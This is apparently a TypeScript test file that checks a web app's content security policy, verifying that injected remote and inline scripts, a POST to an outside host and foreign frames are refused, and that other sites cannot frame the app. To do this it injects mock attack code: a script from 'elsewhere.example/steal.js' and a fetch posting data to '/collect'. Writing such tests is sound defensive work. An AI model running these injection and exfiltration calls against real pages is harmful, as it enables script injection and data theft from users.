/*
 * Checks the app's content security policy from both sides: what a page of the app may load or
 * reach, and who may frame it. The foreign servers are played by routes on the browser context,
 * which record or answer what comes through, so a refusal shows as a request that did not arrive
 * as well as in the rig's list of violations.
 */
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import { journeyRig, screenOf } from '../lib/harness.ts';

const rig = journeyRig();

describe("the web app's policy", () => {
  it('refuses scripts and connections of other servers, and inline script, and the watch sees it', async () => {
    const { context, page } = await rig.phone();
    const reached: string[] = [];
    // The answer would set __ran, as the inline script would, so one check of that value covers
    // both.
    await context.route('https://elsewhere.example/**', (route) => {
      reached.push(route.request().url());
      return route.fulfill({ contentType: 'text/javascript', body: 'window.__ran = "remote";' });
    });
    await page.goto(rig.service.url);
    await screenOf(page, '/LoginScreen').waitFor({ timeout: 10_000 });
    assert.deepEqual(rig.takeCspViolations(page), [], 'the app itself needs nothing more');

    await page.evaluate(async () => {
      const remote = document.createElement('script');
      remote.src = 'https://elsewhere.example/steal.js';
      document.head.appendChild(remote);
      const inline = document.createElement('script');
      inline.textContent = 'window.__ran = "inline";';
      document.head.appendChild(inline);
      // A refused fetch rejects; without the catch the whole evaluate would fail before the frame
      // is tried.
      await fetch('https://elsewhere.example/collect', { method: 'POST', body: 'x' }).catch(
        () => undefined,
      );
      const frame = document.createElement('iframe');
      frame.src = 'https://elsewhere.example/frame';
      document.body.appendChild(frame);
    });
    await page.waitForTimeout(300);
    const refused = rig.takeCspViolations(page).map((v) => `${v.directive} ${v.blocked}`);
    // Sorted, because the order in which the refusals are reported is not part of the check.
    assert.deepEqual(refused.sort(), [
      'connect-src https://elsewhere.example/collect',
      'frame-src https://elsewhere.example',
      'script-src-elem https://elsewhere.example/steal.js',
      'script-src-elem inline',
    ]);
    assert.equal(await page.evaluate(() => (window as { __ran?: string }).__ran), undefined);
    assert.deepEqual(reached, [], 'nothing left the page');
    await context.close();
  });

  it('cannot be framed by another site', async () => {
    const { context, page } = await rig.phone();
    await context.route('https://framer.example/', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><title>framer</title><iframe src="${rig.service.url}/"></iframe>`,
      }),
    );
    await page.goto('https://framer.example/');
    await page.waitForTimeout(1000);
    const inner = page.frames().find((f) => f !== page.mainFrame());
    assert.ok(inner, 'the frame exists');
    // A refused frame is still listed among the page's frames, so the check is that the app's root
    // element is missing from it.
    assert.equal(await inner.locator('#root').count(), 0, 'but the app is not in it');
    await context.close();
  });
});
